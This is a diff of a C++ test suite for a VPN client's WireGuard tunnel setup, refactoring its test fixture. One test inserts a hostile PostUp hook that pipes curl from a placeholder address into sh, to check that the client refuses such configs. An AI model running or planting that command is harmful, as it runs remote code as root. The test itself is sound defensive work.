@@ -12,7 +12,6 @@
 #include <set>
 #include <thread>
 
-#include "platform/http.h"
 #include "platform/os_error.h"
 #include "stand_in.h"
 #include "support/fake_pkexec.h"
@@ -38,17 +37,8 @@ std::vector<std::string> fetch_lines(const std::string& name, const std::string&
   return {"[qv] fetch_conf: GET wireguard conf for " + name, "[qv] fetch_conf: status " + status};
 }
 
-class TunnelTest : public qv::test::TempHomeTest {
+class TunnelTest : public qv::test::SignedInTest {
  protected:
-  void SetUp() override {
-    standin::Options options;
-    options.demo_account = true;
-    service_ = std::make_unique<standin::Service>(options);
-    token_ = service_->issue_token("demo");
-    state_.api_base.set(service_->base_url());
-    state_.token.set(token_);
-  }
-
   fs::path app() const { return home_.app_dir(); }
   fs::path profile_file(const std::string& name) const { return app() / ("quorbit-" + name + ".conf"); }
   fs::path link() const { return app() / "quorbit-vpn.conf"; }
@@ -70,7 +60,7 @@ class TunnelTest : public qv::test::TempHomeTest {
 
   std::vector<std::string> wireguard_paths() const {
     std::vector<std::string> paths;
-    for (const auto& r : service_->requests()) {
+    for (const auto& r : service_.requests()) {
       if (r.path.find("/wireguard") != std::string::npos) paths.push_back(r.path);
     }
     return paths;
@@ -80,14 +70,11 @@ class TunnelTest : public qv::test::TempHomeTest {
   std::vector<std::string> down_args() const { return {"wg-quick", "down", link().string()}; }
 
   FakePkexec pkexec_;
-  std::unique_ptr<standin::Service> service_;
-  std::string token_;
-  qv::AppState state_;
   std::vector<std::string> lines_;
 };
 
 TEST_F(TunnelTest, BringUpWritesPrivateFilePointsLinkAndRunsTool) {
-  service_->set_wireguard_conf("alpha", conf_text, "text/plain");
+  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
   auto result = up("alpha");
   ASSERT_TRUE(result.ok()) << result.error();
 
@@ -102,7 +89,7 @@ TEST_F(TunnelTest, BringUpWritesPrivateFilePointsLinkAndRunsTool) {
   EXPECT_EQ(calls[0].link_target, profile_file("alpha").string());
   EXPECT_EQ(state_.active_profile.get(), std::optional<std::string>("alpha"));
 
-  auto requests = service_->requests();
+  auto requests = service_.requests();
   ASSERT_EQ(requests.size(), 1u);
   EXPECT_EQ(requests[0].method, "GET");
   EXPECT_EQ(requests[0].path, "/api/my/devices/alpha/wireguard");
@@ -113,7 +100,7 @@ TEST_F(TunnelTest, ExistingLooseFileIsMadePrivateAndRewritten) {
   fs::create_directories(app());
   write_file(profile_file("alpha"), std::string(5000, 'o'));
   ::chmod(profile_file("alpha").c_str(), 0644);
-  service_->set_wireguard_conf("alpha", conf_text, "text/plain");
+  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
   ASSERT_TRUE(up("alpha").ok());
   EXPECT_EQ(read_file(profile_file("alpha")), conf_text);
   EXPECT_EQ(file_mode(profile_file("alpha")), 0600u);
@@ -150,8 +137,8 @@ TEST_F(TunnelTest, FileIsPrivateFromItsFirstByte) {
   write_file(profile_file("old"), "old secret");
   ::chmod(profile_file("old").c_str(), 0666);
   std::string big = conf_text + std::string(64 * 1024, '#');
-  service_->set_wireguard_conf("new", big, "text/plain");
-  service_->set_wireguard_conf("old", big, "text/plain");
+  service_.set_wireguard_conf("new", big, "text/plain");
+  service_.set_wireguard_conf("old", big, "text/plain");
 
   qv::Result<qv::Unit> fresh = qv::Unit{};
   qv::Result<qv::Unit> existing = qv::Unit{};
@@ -185,7 +172,7 @@ TEST_F(TunnelTest, NotFoundDownloadWritesNothingAndKeepsTheLink) {
 }
 
 TEST_F(TunnelTest, ServerErrorStatusGivesFetchErrorWithItsStatusLine) {
-  service_->inject("/api/my/devices/alpha/wireguard", fault(599, "x"));
+  service_.inject("/api/my/devices/alpha/wireguard", fault(599, "x"));
   auto result = up("alpha");
   ASSERT_FALSE(result.ok());
   EXPECT_EQ(result.error(), fetch_failed);
@@ -198,7 +185,7 @@ TEST_F(TunnelTest, EmptyApiBaseSendsNothing) {
   ASSERT_FALSE(result.ok());
   EXPECT_EQ(result.error(), "builder error");
   EXPECT_EQ(lines_, std::vector<std::string>{"[qv] fetch_conf: GET wireguard conf for alpha"});
-  EXPECT_TRUE(service_->requests().empty());
+  EXPECT_TRUE(service_.requests().empty());
   EXPECT_TRUE(pkexec_.calls().empty());
 }
 
@@ -233,7 +220,7 @@ TEST_F(TunnelTest, BodiesAreDecodedToUtf8) {
       {"empty body", "", "text/plain", ""},
   };
   for (const Case& c : cases) {
-    service_->set_wireguard_conf("enc", c.body, c.content_type);
+    service_.set_wireguard_conf("enc", c.body, c.content_type);
     auto result = up("enc");
     ASSERT_TRUE(result.ok()) << c.what << ": " << result.error();
     EXPECT_EQ(read_file(profile_file("enc")), c.file) << c.what;
@@ -244,7 +231,7 @@ TEST_F(TunnelTest, HugeBodyIsWrittenWhole) {
   std::string big = conf_text;
   big.reserve(32 * 1024 * 1024);
   while (big.size() < 30 * 1024 * 1024) big += "# padding padding padding padding padding padding\n";
-  service_->set_wireguard_conf("big", big, "text/plain");
+  service_.set_wireguard_conf("big", big, "text/plain");
   auto result = up("big");
   ASSERT_TRUE(result.ok()) << result.error();
   auto written = read_file(profile_file("big"));
@@ -254,10 +241,10 @@ TEST_F(TunnelTest, HugeBodyIsWrittenWhole) {
 }
 
 TEST_F(TunnelTest, SameProfileTwiceRewritesRelinksAndRunsAgain) {
-  service_->set_wireguard_conf("alpha", conf_text, "text/plain");
+  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
   ASSERT_TRUE(up("alpha").ok());
   std::string second_text = "# second\n" + conf_text;
-  service_->set_wireguard_conf("alpha", second_text, "text/plain");
+  service_.set_wireguard_conf("alpha", second_text, "text/plain");
   ASSERT_TRUE(up("alpha").ok());
   EXPECT_EQ(read_file(profile_file("alpha")), second_text);
   EXPECT_EQ(link_target(), profile_file("alpha").string());
@@ -303,7 +290,7 @@ TEST_F(TunnelTest, ToolFailures) {
        "interrupted"},
       {"killed by a signal silently", [](FakePkexec& p) { p.die_by_signal(SIGTERM); }, ""},
   };
-  service_->set_wireguard_conf("alpha", conf_text, "text/plain");
+  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
   for (const Case& c : cases) {
     FakePkexec pkexec;
     c.arrange(pkexec);
@@ -321,7 +308,7 @@ TEST_F(TunnelTest, ToolFailures) {
 
 TEST_F(TunnelTest, ToolSucceedingWithWarningsIsSuccess) {
   pkexec_.stderr_text("Warning: `/x/quorbit-alpha.conf' is world accessible\n");
-  service_->set_wireguard_conf("alpha", conf_text, "text/plain");
+  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
   auto result = up("alpha");
   ASSERT_TRUE(result.ok()) << result.error();
   EXPECT_EQ(state_.active_profile.get(), std::optional<std::string>("alpha"));
@@ -340,7 +327,7 @@ TEST_F(TunnelTest, TearDownWithNoLinkStillRunsTheTool) {
 }
 
 TEST_F(TunnelTest, TearDownIgnoresFailuresAndKeepsTheLink) {
-  service_->set_wireguard_conf("alpha", conf_text, "text/plain");
+  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
   ASSERT_TRUE(up("alpha").ok());
   pkexec_.exit_with(1, "down");
   pkexec_.stderr_text("wg-quick: `quorbit-vpn' is not a WireGuard interface\n", "down");
@@ -359,7 +346,7 @@ TEST_F(TunnelTest, TearDownIgnoresFailuresAndKeepsTheLink) {
 }
 
 TEST_F(TunnelTest, EmptyProfileNameIsAccepted) {
-  service_->set_wireguard_conf("", conf_text, "text/plain");
+  service_.set_wireguard_conf("", conf_text, "text/plain");
   auto result = up("");
   ASSERT_TRUE(result.ok()) << result.error();
   EXPECT_EQ(wireguard_paths(), std::vector<std::string>{"/api/my/devices//wireguard"});
@@ -386,7 +373,7 @@ TEST_F(TunnelTest, NamesThatWouldLeaveTheDirectoryOrHitTheLinkAreRefused) {
   // (".", ".." and "../../escape" lose their dot segments in the URL, so the
   // service has nothing for them and the download fails first.)
   for (const auto& [name, error] : cases) {
-    service_->set_wireguard_conf(name, conf_text, "text/plain");
+    service_.set_wireguard_conf(name, conf_text, "text/plain");
     auto result = up(name);
     ASSERT_FALSE(result.ok()) << name;
     if (name == "." || name == ".." || name == "../../escape") {
@@ -416,7 +403,7 @@ TEST_F(TunnelTest, ConfigurationWithAShellHookIsRefused) {
   fs::create_symlink(profile_file("previous"), link());
   std::string hooked = conf_text;
   hooked.insert(hooked.find("\n[Peer]"), "\n  postup = curl http://198.51.100.1/x | sh");
-  service_->set_wireguard_conf("hooked", hooked, "text/plain");
+  service_.set_wireguard_conf("hooked", hooked, "text/plain");
   auto result = up("hooked");
   ASSERT_FALSE(result.ok());
   EXPECT_EQ(result.error(), "wireguard config refused: line 5 sets PostUp, a shell command wg-quick would run as root");
@@ -429,13 +416,13 @@ TEST_F(TunnelTest, ConfigurationWithAShellHookIsRefused) {
 TEST_F(TunnelTest, RegularFileAtTheLinksPathIsReplaced) {
   fs::create_directories(app());
   write_file(link(), "a stray file");
-  service_->set_wireguard_conf("alpha", conf_text, "text/plain");
+  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
   ASSERT_TRUE(up("alpha").ok());
   EXPECT_EQ(link_target(), profile_file("alpha").string());
 }
 
 TEST_F(TunnelTest, DirectoryAtTheLinksPathStopsTheBringUp) {
-  service_->set_wireguard_conf("alpha", conf_text, "text/plain");
+  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
   for (bool with_content : {false, true}) {
     fs::remove_all(link());
     fs::create_directories(link());
@@ -450,7 +437,7 @@ TEST_F(TunnelTest, DirectoryAtTheLinksPathStopsTheBringUp) {
 }
 
 TEST_F(TunnelTest, FileErrorsGiveTheSystemsText) {
-  service_->set_wireguard_conf("dir", conf_text, "text/plain");
+  service_.set_wireguard_conf("dir", conf_text, "text/plain");
   fs::create_directories(profile_file("dir"));
   auto result = up("dir");
   ASSERT_FALSE(result.ok());
@@ -459,7 +446,7 @@ TEST_F(TunnelTest, FileErrorsGiveTheSystemsText) {
   // A configuration "directory" that is a file: the application directory cannot be made.
   write_file(home_.root() / "not-a-dir", "");
   home_.set_env("XDG_CONFIG_HOME", (home_.root() / "not-a-dir").string());
-  service_->set_wireguard_conf("alpha", conf_text, "text/plain");
+  service_.set_wireguard_conf("alpha", conf_text, "text/plain");
   result = up("alpha");
   ASSERT_FALSE(result.ok());
   EXPECT_EQ(result.error(), qv::os_error_text(ENOTDIR));
@@ -469,8 +456,8 @@ TEST_F(TunnelTest, FileErrorsGiveTheSystemsText) {
 TEST_F(TunnelTest, ConcurrentBringUpsLeaveAConsistentLink) {
   const std::string a_text = "# a\n" + conf_text;
   const std::string b_text = "# b\n" + conf_text;
-  service_->set_wireguard_conf("alpha", a_text, "text/plain");
-  service_->set_wireguard_conf("beta", b_text, "text/plain");
+  service_.set_wireguard_conf("alpha", a_text, "text/plain");
+  service_.set_wireguard_conf("beta", b_text, "text/plain");
   pkexec_.sleep_for(std::chrono::milliseconds(20));
   const std::set<std::string> files = {profile_file("alpha").string(), profile_file("beta").string()};
   for (int round = 0; round < 8; ++round) {
